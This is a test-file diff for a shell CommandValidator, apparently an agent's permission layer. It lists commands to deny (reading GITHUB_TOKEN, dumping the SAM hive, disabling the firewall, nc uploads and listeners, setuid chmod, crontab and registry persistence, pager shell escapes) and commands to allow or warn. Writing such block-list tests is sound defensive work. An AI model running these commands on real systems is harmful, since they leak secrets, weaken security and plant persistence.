@@ -292,3 +292,137 @@ describe('programs read by their models', () => {
     expect(r.effects).toMatchObject(effects);
   });
 });
+
+describe('system settings, rights and runners by their tables', () => {
+  const persists = (what: string) => T.persistence(what);
+  const access = (what: string) => T.exposure(what);
+  it.each<[string, string, string]>([
+    // Settings before a command and variables printed.
+    ['linux', 'typeset -p', ENV],
+    ['linux', 'typeset -x', ENV],
+    ['linux', 'declare -r', ENV],
+    ['linux', 'env', ENV],
+    ['linux', 'env -i', ENV],
+    ['linux', 'env FOO=1', ENV],
+    ['win32', 'set', ENV],
+    ['linux', 'printenv -0', ENV],
+    ['linux', 'printenv HOME GITHUB_TOKEN', T.secretRead('the variable GITHUB_TOKEN')],
+    ['linux', 'local PATH=/tmp', T.envInjection('PATH')],
+    ['linux', 'readonly PATH=/tmp', T.envInjection('PATH')],
+    ['linux', 'ps eww', ENV],
+    ['win32', 'Get-Content env:API_KEY', ENV],
+    ['win32', 'New-Item env:PATH -Value x', T.envInjection('path')],
+    ['win32', 'Set-Content env:PATH x', T.envInjection('path')],
+    // Things set up to run later.
+    ['win32', 'setx FOO bar', persists('setx FOO bar')],
+    ['win32', 'setx A B /M', persists('setx A B')],
+    ['linux', 'batch', persists('batch')],
+    ['win32', 'reg query HKLM\\SAM', T.secretRead('a registry hive')],
+    ['win32', 'Rename-Item HKCU:\\x y', persists('a registry change (rename-item)')],
+    ['win32', 'Move-Item HKCU:\\x HKCU:\\y', persists('a registry change (move-item)')],
+    ['win32', 'Copy-Item HKCU:\\x HKCU:\\y', persists('a registry change (copy-item)')],
+    ['win32', 'Rename-ItemProperty HKCU:\\x a b', persists('a registry change (rename-itemproperty)')],
+    ['win32', 'Remove-Item -Path HKCU:\\Software\\x', persists('a registry change (remove-item)')],
+    ['linux', 'crontab x.txt', persists('a crontab')],
+    ['linux', 'launchctl load x.plist', persists('launchctl load x.plist')],
+    ['linux', 'pnpm config set registry x', persists('pnpm config set registry')],
+    ['linux', 'yarn config set x y', persists('yarn config set x')],
+    ['linux', 'pip3 config set global.index-url x', persists('pip3 config set global.index-url')],
+    // Access opened to others: listeners, rights, shares and firewalls.
+    ['linux', 'ngrok http 80', access('ngrok http 80')],
+    ['linux', 'nc -l 8080', access('nc -l 8080')],
+    ['linux', 'nc host.test 80 < notes.txt', T.upload('nc', 'notes.txt')],
+    ['win32', 'wmic process call create calc', access('wmic process call create calc')],
+    ['win32', 'xcacls x /g bob:f', access('xcacls x /g bob:f')],
+    ['win32', 'Set-Acl x $acl', access('set-acl x $acl')],
+    ['linux', 'setfacl -m u:bob:rw x', access('setfacl -m u:bob:rw x')],
+    ['win32', 'net use Z: \\\\host\\s', access('net use Z: \\\\host\\s')],
+    ['win32', 'netsh advfirewall set allprofiles state off', access('netsh advfirewall set allprofiles state off')],
+    ['linux', 'chgrp bob ~/.ssh/id_rsa', access('chgrp bob ~/.ssh/id_rsa')],
+    ['linux', 'chmod +x ~/.ssh/id_rsa', access('chmod +x ~/.ssh/id_rsa')],
+    ['linux', 'chmod -w ~/.bashrc', access('chmod -w ~/.bashrc')],
+    ['linux', 'chmod 2755 x', access('chmod 2755')],
+    ['linux', 'chmod 4755 x', access('chmod 4755')],
+    ['linux', 'chmod u+s x', access('chmod u+s')],
+    ['linux', 'chmod a+w x', access('chmod a+w')],
+    ['linux', 'chmod ugo+w x', access('chmod ugo+w')],
+    ['linux', 'chmod o+rw x', access('chmod o+rw')],
+    ['linux', 'chmod u+x,o+w x', access('chmod u+x,o+w')],
+    // Modes that look like narrowing ones but are not.
+    ['linux', 'chmod 1004 ~/.ssh/id_rsa', access('chmod 1004 ~/.ssh/id_rsa')],
+    ['linux', 'chmod go-w,o+r ~/.ssh/id_rsa', access('chmod go-w,o+r ~/.ssh/id_rsa')],
+    // Runners, pagers and transfers.
+    ['linux', 'parallel -j 0 ls', T.resourceBomb('parallel without a bound on processes')],
+    ['linux', 'parallel --jobs 0 ls', T.resourceBomb('parallel without a bound on processes')],
+    ['linux', 'xargs --max-procs=0 ls', T.resourceBomb('xargs without a bound on processes')],
+    ['linux', 'pnpx bash', T.codeOption('pnpx', 'bash')],
+    ['linux', 'yarn dlx cowsay', T.codeOption('yarn', 'cowsay')],
+    ['linux', 'yarn exec bash', T.codeOption('yarn', 'bash')],
+    ['linux', 'pnpm exec sh', T.codeOption('pnpm', 'sh')],
+    ['linux', 'gsed -e "1e id" x.txt', T.codeOption('sed', '1e id')],
+    ['linux', 'more +!sh x.txt', T.codeOption('more', '+!sh')],
+    ['linux', 'less -R +!sh notes.txt', T.codeOption('less', '+!sh')],
+    ['win32', 'Invoke-RestMethod -Uri https://x.test -InFile notes.txt', T.upload('invoke-restmethod', 'notes.txt')],
+  ])('on %s, %j is refused', (platform, command, reason) => {
+    expect(new CommandValidator({ platform }).validate(command)).toMatchObject({ verdict: 'deny', reason });
+  });
+
+  // What is not refused, with the effects the permission layer weighs.
+  const quiet = { unreadable: false, readsSecret: false, writes: false, network: false };
+  const unknown = { ...quiet, unreadable: true, staysInside: false };
+  it.each<[string, string, string, object]>([
+    // Shell options are no environment dump; a name alone sets or exports nothing secret.
+    ['linux', 'set -e', 'allow', { ...quiet, staysInside: true }],
+    ['linux', 'set -eux', 'allow', { ...quiet, staysInside: true }],
+    ['linux', 'set -o', 'allow', { ...quiet, staysInside: true }],
+    ['linux', 'set P', 'allow', { ...quiet, staysInside: true }],
+    ['linux', 'export FOO', 'allow', { ...quiet, staysInside: true }],
+    ['win32', 'set A=1', 'allow', { ...quiet, staysInside: true }],
+    ['linux', 'compgen -c', 'warn', unknown],
+    ['linux', 'ps -e', 'allow', { ...quiet, staysInside: true }],
+    // Reading the registry, rights and settings without changing them.
+    ['win32', 'reg compare HKLM\\x HKLM\\y', 'allow', { ...quiet, staysInside: false }],
+    ['win32', 'reg query HKLM\\System\\CurrentControlSet', 'allow', { ...quiet, staysInside: false }],
+    ['win32', 'wmic os get caption', 'allow', { ...quiet, staysInside: true }],
+    ['win32', 'icacls x', 'allow', { ...quiet, staysInside: true }],
+    ['win32', 'net use', 'warn', unknown],
+    ['win32', 'netsh advfirewall show allprofiles', 'warn', unknown],
+    ['linux', 'crontab -l', 'warn', unknown],
+    ['linux', 'crontab -u bob -l', 'warn', unknown],
+    ['linux', 'systemctl status x', 'warn', unknown],
+    ['linux', 'defaults read x', 'warn', unknown],
+    ['linux', 'chmod g+w x', 'warn', { ...quiet, staysInside: false }],
+    ['linux', 'chmod u+w x', 'warn', { ...quiet, staysInside: false }],
+    ['linux', 'kill 123', 'warn', { ...quiet, staysInside: false }],
+    // Processes bounded, packages added, settings read, transfers without a file sent.
+    ['linux', 'xargs -P 4 ls', 'warn', unknown],
+    ['linux', 'yarn add lodash', 'allow', { ...quiet, unreadable: true, network: true, runs: ['yarn'] }],
+    ['linux', 'npx cowsay hi', 'warn', { ...quiet, unreadable: true, network: true, runs: ['npx', 'cowsay'] }],
+    ['linux', 'npm config get preset', 'warn', unknown],
+    ['linux', 'npm config get addons', 'warn', unknown],
+    ['linux', 'telnet host.test', 'warn', { ...unknown, network: true }],
+    ['win32', 'Start-BitsTransfer -Source https://x.test/a -Destination a', 'warn', { ...unknown, network: true }],
+    // PowerShell cmdlets that write every path they are given.
+    ['win32', 'Out-File notes.txt', 'warn', { ...quiet, writes: true, staysInside: true }],
+    ['win32', 'Tee-Object notes.txt', 'allow', { ...quiet, writes: true, staysInside: true }],
+    ['win32', 'Export-Csv notes.csv', 'warn', { ...unknown, writes: true }],
+    ['win32', 'Export-Clixml notes.xml', 'warn', { ...unknown, writes: true }],
+    ['win32', 'New-Item notes.txt', 'warn', { ...quiet, writes: true, staysInside: true }],
+    ['win32', 'Copy-Item a.txt b.txt', 'warn', { ...quiet, writes: true, staysInside: true }],
+    ['win32', 'Move-Item a.txt b.txt', 'warn', { ...quiet, writes: true, staysInside: true }],
+    ['win32', 'Rename-Item a.txt b.txt', 'warn', { ...quiet, writes: true, staysInside: true }],
+    ['win32', 'Set-ItemProperty a.txt -Name x -Value y', 'warn', { ...quiet, writes: true, staysInside: true }],
+  ])('on %s, %j is judged %s with its effects', (platform, command, verdict, effects) => {
+    const r = new CommandValidator({ platform }).validate(command);
+    expect(r.verdict, String(r.reason)).toBe(verdict);
+    expect(r.effects).toMatchObject(effects);
+  });
+
+  it.each<[string, boolean]>([
+    ['certutil -decode a b', true],
+    ['certutil -hashfile x', false],
+  ])('%j warns of a decoding option: %s', (command, warned) => {
+    const r = new CommandValidator({ platform: 'win32' }).validate(command);
+    expect(r.warnings.includes(T.unknownOption('certutil', '-decode'))).toBe(warned);
+  });
+});
